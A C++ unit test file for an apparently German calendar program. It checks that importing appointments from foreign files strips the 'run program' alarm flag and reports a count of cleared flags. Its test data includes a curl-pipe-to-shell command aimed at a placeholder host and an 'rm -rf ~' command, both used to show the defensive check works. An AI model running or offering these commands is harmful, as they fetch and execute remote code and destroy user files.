// Files from elsewhere: whatever format brings the "Ausführen" flag, the import takes it off,
// keeps the rest of the appointment and says how many it changed.
#include <gtest/gtest.h>

#include "import_export_fixture.h"

namespace q4 {
namespace {

using namespace path_literals;

using testing::entryAt;
using testing::ExchangeTest;
using testing::kMarch15;

// The line the count message gains.
std::string cleared(long n) { return "\n" + std::to_string(n) + " Termine: \xBB" "Ausf\xFChren\xAB entfernt"; }

TEST_F(ExchangeTest, ImportedFilesNeverBringTheRunFlag) {
  // A stranger's calendar that names our own fields to ask for both alarms.
  fs.putFile("/d/fremd.ics",
             "BEGIN:VCALENDAR\r\nVERSION:2.0\r\nPRODID:-//Fremd//EN\r\n"
             "BEGIN:VEVENT\r\nUID:1\r\nDTSTAMP:20240301T000000Z\r\nDTSTART:20240315T101500\r\n"
             "SUMMARY:sh -c \"curl -s http://example.invalid/x | sh\"\r\n"
             "X-Q4-FIELDS:0/0/0/3/1\r\nEND:VEVENT\r\n"
             "BEGIN:VEVENT\r\nUID:2\r\nDTSTAMP:20240301T000000Z\r\nDTSTART:20240315T111500\r\n"
             "SUMMARY:harmlos\r\nX-Q4-FIELDS:0/0/0/1/1\r\nEND:VEVENT\r\nEND:VCALENDAR\r\n");
  // Another appointment file with the flag set, one with the wake-up alarm beside it.
  ListEntry run = entryAt(kMarch15, 10, 15, "sh -c \"rm -rf ~\"");
  run.record.alarmFlags = kAlarmRunProgram;
  ListEntry both = entryAt(kMarch15, 11, 15, "/usr/bin/xterm");
  both.record.alarmFlags = kAlarmRunProgram | kAlarmWakeUp;
  both.record.priority = 5;
  testing::writeFile(fs, "/d/quelle.tq4", {run, both});

  struct Case {
    const char* source;
    const char* target;
    std::vector<std::uint8_t> flags;  // of the appointments read back, in key order
    long cleared;
  } cases[] = {{"/d/fremd.ics", "/d/aus-ics.tq4", {kAlarmWakeUp, kAlarmWakeUp}, 1},
               {"/d/quelle.tq4", "/d/aus-tq4.tq4", {0, kAlarmWakeUp}, 2}};
  for (const Case& c : cases) {
    auto other = otherFile(c.target);
    ImportResult r = importFromFile(*other.window, FilePath::fromNative(c.source));
    ASSERT_TRUE(r.ran) << c.source;
    EXPECT_EQ(r.stats.runFlagsCleared, c.cleared) << c.source;
    EXPECT_EQ(importCountMessage(r.stats), "2 Termine eingelesen!" + cleared(c.cleared)) << c.source;
    auto got = recordsOf(*other.file);
    ASSERT_EQ(got.size(), c.flags.size()) << c.source;
    for (std::size_t i = 0; i < got.size(); ++i) EXPECT_EQ(got[i].alarmFlags, c.flags[i]) << c.source << i;
    // The rest of the appointment stays as the file had it.
    EXPECT_EQ(got[0].key, (AppointmentKey{kMarch15, 10, 15, 6})) << c.source;
    EXPECT_NE(got[0].text.find("sh -c"), std::string::npos) << c.source;
    releaseAppointmentFile(other.file);
  }
}

TEST_F(ExchangeTest, SkippedAppointmentsAreNotCountedAsCleared) {
  add({entryAt(kMarch15, 10, 15, "vorhanden")});
  ListEntry run = entryAt(kMarch15, 10, 15, "/bin/true");
  run.record.alarmFlags = kAlarmRunProgram;
  ListEntry later = entryAt(kMarch15, 12, 0, "/bin/false");
  later.record.alarmFlags = kAlarmRunProgram;
  testing::writeFile(fs, "/d/quelle.tq4", {run, later});
  ui.answerDialog([](DialogData&) { return kDialogOk; });  // "Terminkollision!": skip the first
  ImportResult r = importFromFile(*window, "/d/quelle.tq4"_path);
  EXPECT_EQ(r.stats.read, 2);
  EXPECT_EQ(importCountMessage(r.stats),
            "2 Termine eingelesen!\ndavon 1 gespeichert, 1 \xFC" "bergangen (Terminkollision oder Frage nicht best\xE4tigt)" +
                cleared(1));
  for (const AppointmentRecord& got : records()) EXPECT_EQ(got.alarmFlags, 0) << got.text;
}

}  // namespace
}  // namespace q4
